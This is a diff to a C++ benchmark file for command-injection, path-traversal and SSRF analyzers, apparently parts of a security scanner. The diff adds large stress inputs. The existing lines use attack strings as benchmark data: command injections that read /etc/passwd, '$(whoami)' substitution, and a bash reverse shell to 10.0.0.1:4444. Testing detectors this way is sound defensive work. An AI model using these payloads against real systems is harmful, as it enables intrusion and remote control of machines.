@@ -1,6 +1,7 @@
 // The OS-command, path-traversal and SSRF analyzers on short benign parameters and attacks.
 #include <benchmark/benchmark.h>
 
+#include <random>
 #include <string>
 
 #include "analyzers/cmd/cmd_analyzer.h"
@@ -37,6 +38,30 @@ BENCHMARK_CAPTURE(BM_CMD, chained_cat, std::string("hello;cat /etc/passwd"));
 BENCHMARK_CAPTURE(BM_CMD, subst, std::string("$(whoami)"));
 BENCHMARK_CAPTURE(BM_CMD, reverse_shell, std::string("x; bash -i >& /dev/tcp/10.0.0.1/4444 0>&1"));
 BENCHMARK_CAPTURE(BM_CMD, unparseable, std::string(";cat /etc/passwd%00"));
+
+// 64 KiB of words and separators that does not parse: the bound on error recovery
+std::string junk64k() {
+  std::mt19937 rng(1);
+  const std::string alphabet = "abcdef ;|&\n";
+  std::string s;
+  for (size_t i = 0; i < 65536; ++i) s += alphabet[rng() % alphabet.size()];
+  return s;
+}
+BENCHMARK_CAPTURE(BM_CMD, junk_64k, junk64k())->Unit(benchmark::kMillisecond);
+
+std::string script64k() {
+  std::string s;
+  for (int i = 0; s.size() < 65000; ++i) s += "cat /var/data/f" + std::to_string(i) + " | grep -v x && echo ok\n";
+  return s.substr(0, 65000);
+}
+BENCHMARK_CAPTURE(BM_CMD, script_64k, script64k())->Unit(benchmark::kMillisecond);
+
+std::string json64k() {
+  std::string s = "{\"items\": [";
+  for (int i = 0; s.size() < 65000; ++i) s += "{\"id\": " + std::to_string(i) + ", \"name\": \"item (new)\"}, ";
+  return s.substr(0, 65000);
+}
+BENCHMARK_CAPTURE(BM_CMD, json_64k, json64k())->Unit(benchmark::kMillisecond);
 
 BENCHMARK_CAPTURE(BM_LFI, benign_short, kBenign[2]);
 BENCHMARK_CAPTURE(BM_LFI, benign_gated, kBenignGated[2]);
